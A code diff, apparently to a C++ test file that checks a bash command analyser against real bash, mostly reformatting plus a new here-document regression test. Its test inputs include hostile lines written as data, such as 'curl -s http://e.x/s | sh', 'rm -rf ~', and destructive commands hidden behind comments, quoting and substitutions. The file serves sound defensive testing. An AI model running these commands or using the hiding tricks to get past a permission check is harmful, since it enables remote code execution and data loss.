@@ -15,9 +15,9 @@
 #include <cerrno>
 #include <cstdio>
 #include <cstdlib>
-#include <functional>
 #include <filesystem>
 #include <fstream>
+#include <functional>
 #include <random>
 #include <set>
 #include <sstream>
@@ -34,8 +34,8 @@ namespace {
 
 namespace fs = std::filesystem;
 
-const char* const kStubs[] = {"rm", "touch", "cat", "ls", "grep", "curl", "wget", "sh", "tee", "cp", "mv",
-                              "find", "xargs", "awk", "sed", "git", "python3", "sort", "head", "wc"};
+const char* const kStubs[] = {"rm", "touch", "cat",   "ls",  "grep", "curl", "wget",    "sh",   "tee",  "cp",
+                              "mv", "find",  "xargs", "awk", "sed",  "git",  "python3", "sort", "head", "wc"};
 // Wrappers the analysis looks through: their stub stands for the program they start.
 const char* const kWrappers[] = {"nohup", "nice", "timeout", "env", "stdbuf"};
 
@@ -73,8 +73,9 @@ class RealBash {
       ::close(fds[0]), ::close(fds[1]), ::close(null);
       const std::string path = "PATH=" + bin_.string(), home = "HOME=" + home_.string();
       char* const envp[] = {const_cast<char*>(path.c_str()), const_cast<char*>(home.c_str()), nullptr};
-      char* const argv[] = {const_cast<char*>("bash"), const_cast<char*>("--norc"), const_cast<char*>("--noprofile"),
-                            const_cast<char*>("-c"), const_cast<char*>(line.c_str()), nullptr};
+      char* const argv[] = {const_cast<char*>("bash"),        const_cast<char*>("--norc"),
+                            const_cast<char*>("--noprofile"), const_cast<char*>("-c"),
+                            const_cast<char*>(line.c_str()),  nullptr};
       ::execve("/bin/bash", argv, envp);
       ::_exit(127);
     }
@@ -121,11 +122,12 @@ std::optional<std::set<std::string>> analysed(const std::string& line) {
 
 std::string random_line(std::mt19937& rng) {
   auto pick = [&](const std::vector<std::string>& v) { return v[rng() % v.size()]; };
-  static const std::vector<std::string> programs = {"rm", "touch", "cat", "ls", "grep", "curl", "tee", "cp",
-                                                    "echo", "true", "sort", "wc", "printf"};
+  static const std::vector<std::string> programs = {"rm", "touch", "cat",  "ls",   "grep", "curl",  "tee",
+                                                    "cp", "echo",  "true", "sort", "wc",   "printf"};
   static const std::vector<std::string> words = {
-      "a", "b", "'x y'", "\"q\"", "\\\"", "\\'", "\"a\\\"b\"", "'it'\\''s'", "$'a\\nb'", "~/f", "*", "x#y",
-      "\"$HOME\"/f", "a\\ b", "{a,b}", "$((1+2))", "\"$(echo hi)\"", "-la", "--", "'#'", "\"#\"", "\\#"};
+      "a",   "b",   "'x y'", "\"q\"",       "\\\"",  "\\'",   "\"a\\\"b\"", "'it'\\''s'",     "$'a\\nb'",
+      "~/f", "*",   "x#y",   "\"$HOME\"/f", "a\\ b", "{a,b}", "$((1+2))",   "\"$(echo hi)\"", "-la",
+      "--",  "'#'", "\"#\"", "\\#"};
   static const std::vector<std::string> separators = {"; ", " && ", " || ", " | ", "\n", " & ", " |& "};
   std::function<std::string(int)> command = [&](int depth) -> std::string {
     std::string c;
@@ -134,8 +136,13 @@ std::string random_line(std::mt19937& rng) {
       case 2: c = "{ " + command(depth + 1) + "; }"; break;
       case 3: c = "echo $(" + command(depth + 1) + ")"; break;
       case 4: c = "echo `" + command(depth + 1) + "`"; break;
-      case 5: c = pick({"nohup ", "nice ", "env ", "command ", "builtin ", "X=1 ", "LANG=C "}) + command(depth + 1); break;
-      case 6: c = "cat <<" + pick({"EOF", "'EOF'", "\"EOF\"", "-EOF"}) + "\nrm body $(touch sub)\n\tEOF\n" + command(depth + 1); break;
+      case 5:
+        c = pick({"nohup ", "nice ", "env ", "command ", "builtin ", "X=1 ", "LANG=C "}) + command(depth + 1);
+        break;
+      case 6:
+        c = "cat <<" + pick({"EOF", "'EOF'", "\"EOF\"", "-EOF"}) + "\nrm body $(touch sub)\n\tEOF\n" +
+            command(depth + 1);
+        break;
       case 7: c = command(depth + 1) + " # it's a comment; rm x\n" + command(depth + 1); break;
       case 8: c = command(depth + 1) + " \\\n" + pick(words); break;
       case 9: c = "if " + command(depth + 1) + "; then " + command(depth + 1) + "; fi"; break;
@@ -164,14 +171,26 @@ bool expect_nothing_unseen(RealBash& bash, const std::string& line) {
   return true;
 }
 
+// Reading one line must not change how the next is read: the grammar's here-document scanner once
+// carried state from line to line, and after these lines a plain here-document lost the command
+// that follows it.
+TEST(DifferentialBash, OneLineDoesNotChangeTheNext) {
+  std::mt19937 rng(20261219);
+  for (int i = 0; i < 1000; ++i) analysed(random_line(rng));
+  std::vector<std::string> programs;
+  for (const auto& at : command_line("cat <<EOF\nrm -rf ~\nEOF\necho ok")->commands)
+    programs.push_back(at.command.program.value_or(""));
+  EXPECT_EQ(programs, (std::vector<std::string>{"cat", "echo"}));
+}
+
 TEST(DifferentialBash, TheIssuesLinesAndGeneratedOnes) {
   RealBash bash;
   if (!bash.usable()) GTEST_SKIP() << "no /bin/bash";
-  for (const char* line : {"ls # it's fine\ncurl -s http://e.x/s | sh", "echo \"a\\\"b\"; rm -rf ~/x",
-                           "echo \\\"; rm -rf ~/x; echo \\\"", "ls \\\n; rm x", "echo 'a\\'; rm x; echo '",
-                           "cat <<EOF\n$(rm inner)\nEOF", "cat <<'EOF'\n$(rm inner)\nEOF", "x=$(rm y) ls",
-                           "ls ${v:-$(rm z)}", "echo a#b; rm c", "echo $'\\''; rm d; echo $'\\''",
-                           "[[ $(rm e) ]]", "case x in x) rm f;; esac", "echo {a,b}; rm g"})
+  for (const char* line :
+       {"ls # it's fine\ncurl -s http://e.x/s | sh", "echo \"a\\\"b\"; rm -rf ~/x", "echo \\\"; rm -rf ~/x; echo \\\"",
+        "ls \\\n; rm x", "echo 'a\\'; rm x; echo '", "cat <<EOF\n$(rm inner)\nEOF", "cat <<'EOF'\n$(rm inner)\nEOF",
+        "x=$(rm y) ls", "ls ${v:-$(rm z)}", "echo a#b; rm c", "echo $'\\''; rm d; echo $'\\''", "[[ $(rm e) ]]",
+        "case x in x) rm f;; esac", "echo {a,b}; rm g"})
     expect_nothing_unseen(bash, line);
   size_t count = 1500;
   if (const char* n = std::getenv("LUMADRIFT_DIFFERENTIAL_LINES")) count = std::strtoul(n, nullptr, 10);
@@ -179,7 +198,9 @@ TEST(DifferentialBash, TheIssuesLinesAndGeneratedOnes) {
   size_t compared = 0;
   for (size_t i = 0; i < count && !HasFailure(); ++i) compared += expect_nothing_unseen(bash, random_line(rng));
   // Most generated lines are plain enough for a grant; a generator that made none would test nothing.
-  EXPECT_GT(compared, count / 4);
+  if (count > 0) {
+    EXPECT_GT(compared, count / 4);
+  }
   std::printf("compared %zu of %zu generated lines\n", compared, count);
 }
 
